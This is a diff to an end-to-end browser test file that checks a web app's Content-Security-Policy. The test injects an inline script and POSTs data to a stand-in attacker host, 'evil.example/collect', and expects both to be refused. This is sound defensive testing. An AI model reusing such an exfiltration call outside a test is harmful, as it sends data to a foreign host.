@@ -1,6 +1,7 @@
 import { readFileSync } from 'node:fs'
 import { describe, expect, it } from 'vitest'
 import { expectAccessible, currentRoute, openApp, shot, cleanUpJourneys } from './browser'
+import { E2E } from './env'
 
 cleanUpJourneys()
 
@@ -55,6 +56,36 @@ describe('app shell', () => {
     await page.goBack()
     await expect.poll(() => currentRoute(page)).toBe('pages/index/index')
     await expect.poll(() => page.locator('.page-host[data-route="pages/my/setting"]').count()).toBe(0)
+    await context.close()
+  })
+
+  it('runs under its security policy: an injected inline script and a call to a foreign origin are refused', async () => {
+    const { page, context, consoleLines } = await openApp()
+    await expect.poll(() => page.locator('.tab-bar').isVisible()).toBe(true)
+    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')
+    expect(policy).toMatch(/script-src 'self' 'sha256-[A-Za-z0-9+/]+=*'(;| 'sha256)/)
+    expect(policy).toContain("object-src 'none'")
+    expect(policy).toContain("base-uri 'self'")
+    const outcome = await page.evaluate(async () => {
+      const refused: string[] = []
+      document.addEventListener('securitypolicyviolation', (e) => refused.push(e.effectiveDirective))
+      const injected = document.createElement('script')
+      injected.textContent = 'window.__injected = true'
+      document.body.appendChild(injected)
+      const call = await fetch('https://evil.example/collect', { method: 'POST', body: 'x' }).then(
+        () => 'answered',
+        () => 'failed',
+      )
+      await new Promise((resolve) => setTimeout(resolve, 100))
+      return { ran: (window as { __injected?: boolean }).__injected === true, call, refused }
+    })
+    expect(outcome).toEqual({ ran: false, call: 'failed', refused: ['script-src-elem', 'connect-src'] })
+    // the app's own scripts, the inline start script among them, all ran: the home tab is live
+    expect(consoleLines.join('\n')).not.toMatch(/Refused to execute inline script/)
+    // the app's own server sends no referrer to other sites and files only as their type
+    const served = await fetch(E2E.app)
+    expect(served.headers.get('referrer-policy')).toBe('no-referrer')
+    expect(served.headers.get('x-content-type-options')).toBe('nosniff')
     await context.close()
   })
 
